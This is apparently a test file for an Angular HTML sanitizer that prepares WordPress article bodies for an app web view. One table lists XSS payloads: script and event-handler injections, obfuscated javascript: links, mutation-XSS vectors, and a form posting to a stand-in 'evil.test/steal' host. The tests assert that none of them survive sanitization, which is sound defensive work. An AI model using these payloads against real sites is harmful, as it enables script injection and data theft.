import { TestBed } from '@angular/core/testing';

import { SanitizerProvider } from './sanitizer.provider';

const BASE = 'https://site.test/2024/05/marches-de-noel/';

/** Everything in a prepared body that could run, load a document, or navigate the web view. */
function hazards(html: string): string[] {
  const template = document.createElement('template');
  template.innerHTML = html;
  const found: string[] = [];
  for (const element of Array.from(template.content.querySelectorAll('*'))) {
    const tag = element.localName;
    if (['script', 'style', 'meta', 'base', 'link', 'object', 'embed', 'svg', 'math', 'area', 'frame', 'frameset'].includes(tag)) {
      found.push(`<${tag}>`);
    }
    if (tag === 'iframe' && !/^https:\/\/(www\.)?(youtube\.com|player\.vimeo\.com|dailymotion\.com)\//.test(element.getAttribute('src') ?? '')) {
      found.push(`iframe ${element.getAttribute('src')}`);
    }
    for (const { name, value } of Array.from(element.attributes)) {
      if (name.startsWith('on')) found.push(`${tag}[${name}]`);
      if (['href', 'action', 'formaction', 'srcdoc', 'target', 'style', 'xlink:href'].includes(name)) found.push(`${tag}[${name}]`);
      if (/^\s*(javascript|vbscript|data:text\/html)/i.test(value.replace(/[\s\u0000-\u001f]/g, ''))) found.push(`${tag}[${name}=${value}]`);
    }
  }
  return found;
}

describe('SanitizerProvider', () => {
  let sanitizer: SanitizerProvider;

  beforeEach(() => {
    sanitizer = TestBed.inject(SanitizerProvider);
  });

  it.each([
    ['script', '<p>a</p><script>alert(1)</script>'],
    ['onerror', '<img src="x" onerror="alert(1)">'],
    ['javascript link', '<a href="javascript:alert(1)">x</a>'],
    ['obfuscated javascript link', '<a href="jav&#x09;ascript:alert(1)">x</a><a href=" JaVaScRiPt:alert(1)">y</a>'],
    ['javascript frame', '<iframe src="javascript:alert(1)"></iframe>'],
    ['srcdoc frame', '<iframe srcdoc="<script>alert(1)</script>"></iframe>'],
    ['frame of another host', '<iframe src="https://evil.test/embed"></iframe>'],
    ['form posting elsewhere', '<form action="https://evil.test/steal" method="post"><input name="a"><input type="submit" formaction="https://evil.test/"></form>'],
    ['svg onload', '<svg onload="alert(1)"><circle r="1"/></svg>'],
    ['svg script', '<svg><script>alert(1)</script><a xlink:href="javascript:alert(1)"><text>x</text></a></svg>'],
    ['meta refresh', '<meta http-equiv="refresh" content="0;url=https://evil.test/">'],
    ['base', '<base href="https://evil.test/">'],
    ['object and embed', '<object data="https://evil.test/x.swf"></object><embed src="https://evil.test/x.swf">'],
    ['style element and attribute', '<style>ion-header{display:none}</style><div style="position:fixed;inset:0">x</div>'],
    ['data html link', '<a href="data:text/html,<script>alert(1)</script>">x</a>'],
    ['a value of its own', '<a value="javascript:alert(1)">x</a>'],
    ['image map', '<img usemap="#m" src="a.png"><map name="m"><area href="https://evil.test/" shape="rect" coords="0,0,9,9"></map>'],
    ['event handlers everywhere', '<details open ontoggle="alert(1)"><summary>s</summary></details><input autofocus onfocus="alert(1)"><video><source onerror="alert(1)"></video>'],
    ['noscript mutation', '<noscript><p title="</noscript><img src=x onerror=alert(1)>"></noscript>'],
    ['mutation through a comment in a title', '<p title="--><img src=x onerror=alert(1)>">x</p>'],
    ['math mutation', '<math><mtext><table><mglyph><style><img src=x onerror=alert(1)></style></mglyph></table></mtext></math>'],
    ['target blank', '<a href="https://example.org/" target="_blank">x</a>'],
  ])('%s: nothing of it survives in a form that runs', (_name, payload) => {
    const html = sanitizer.get(payload + '<p>Le reste de l’article.</p>', BASE);
    expect(hazards(html)).toEqual([]);
    expect(html).toContain('Le reste de l’article.');
  });

  it('keeps what the article needs and moves link targets to value', () => {
    const html = sanitizer.get(
      '<h2 id="section-2">Escales</h2>' +
        '<p><a href="#section-2">plus bas</a> <a href="https://site.test/2024/05/autre/">autre</a> <a href="/contact/">contact</a> <a href="mailto:redaction@site.test">écrire</a></p>' +
        '<figure><a href="https://site.test/a/"><img src="/wp-content/uploads/a.svg" title="Légende" alt=""></a></figure>' +
        '<iframe src="https://www.youtube.com/embed/abc?enablejsapi=1" allowfullscreen allow="autoplay"></iframe>' +
        '<iframe src="https://player.vimeo.com/video/1"></iframe>' +
        '<div id="facebook-native" data-ios="1" data-android="2"><div class="native-header"><img class="native-icon" alt=""><div class="native-title"></div></div><div class="native-button"></div></div>' +
        '<div class="hide-app-detail">web</div>',
      BASE,
    );
    const doc = document.createElement('div');
    doc.innerHTML = html;
    expect([...doc.querySelectorAll('a')].map((a) => a.getAttribute('value'))).toEqual([
      '#section-2',
      'https://site.test/2024/05/autre/',
      'https://site.test/contact/',
      'mailto:redaction@site.test',
      'https://site.test/a/',
    ]);
    expect(doc.querySelector('a img')?.getAttribute('src')).toBe('https://site.test/wp-content/uploads/a.svg');
    expect(doc.querySelector('img[title]')?.getAttribute('title')).toBe('Légende');
    expect(doc.querySelectorAll('iframe')).toHaveLength(2);
    expect(doc.querySelector('iframe')?.hasAttribute('allowfullscreen')).toBe(true);
    expect(doc.querySelector('#facebook-native')?.getAttribute('data-android')).toBe('2');
    expect(doc.querySelectorAll('#facebook-native .native-icon, #facebook-native .native-title, #facebook-native .native-button')).toHaveLength(3);
    expect(doc.querySelector('.hide-app-detail')).not.toBeNull();
    expect(doc.querySelector('#section-2')?.textContent).toBe('Escales');
  });

  it('keeps a Contact Form 7 form without its way out, and marks its captcha spot', () => {
    const html = sanitizer.get(
      '<form action="/contact/#wpcf7-f42" method="post" class="wpcf7-form init" novalidate="novalidate">' +
        '<input type="hidden" name="_wpcf7" value="42"><input type="text" name="your-name" value="">' +
        '<textarea name="your-message"></textarea><select name="s"><option value="a">A</option></select>' +
        '<input type="checkbox" name="acceptance-rgpd" value="1">' +
        '<span data-sitekey="6Le&quot;&gt;key" class="wpcf7-form-control g-recaptcha wpcf7-recaptcha"></span>' +
        '<input class="wpcf7-form-control wpcf7-submit" type="submit" value="Envoyer"></form>',
      BASE,
    );
    const doc = document.createElement('div');
    doc.innerHTML = html;
    const form = doc.querySelector('form.wpcf7-form');
    expect(form?.hasAttribute('action')).toBe(false);
    expect(form?.hasAttribute('method')).toBe(false);
    expect([...form!.querySelectorAll('[name]')].map((field) => field.getAttribute('name'))).toEqual([
      '_wpcf7',
      'your-name',
      'your-message',
      's',
      'acceptance-rgpd',
    ]);
    expect(form?.querySelector('input[type="hidden"]')?.getAttribute('value')).toBe('42');
    expect(form?.querySelector('input.wpcf7-submit[type="submit"]')).not.toBeNull();
    const starter = form?.querySelector('open-captcha');
    expect(starter?.getAttribute('key')).toBe('6Le">key');
    expect(form?.querySelector('.g-recaptcha')).toBeNull();
  });

  it.each([undefined, ''])('gives an empty body for %j', (content) => {
    expect(sanitizer.get(content, BASE)).toBe('');
  });

  it('leaves relative links inert without a valid base', () => {
    const html = sanitizer.get('<a href="/contact/">contact</a><a href="https://site.test/x/">x</a>', 'not an address');
    expect(html).toBe('<a>contact</a><a value="https://site.test/x/">x</a>');
  });
});
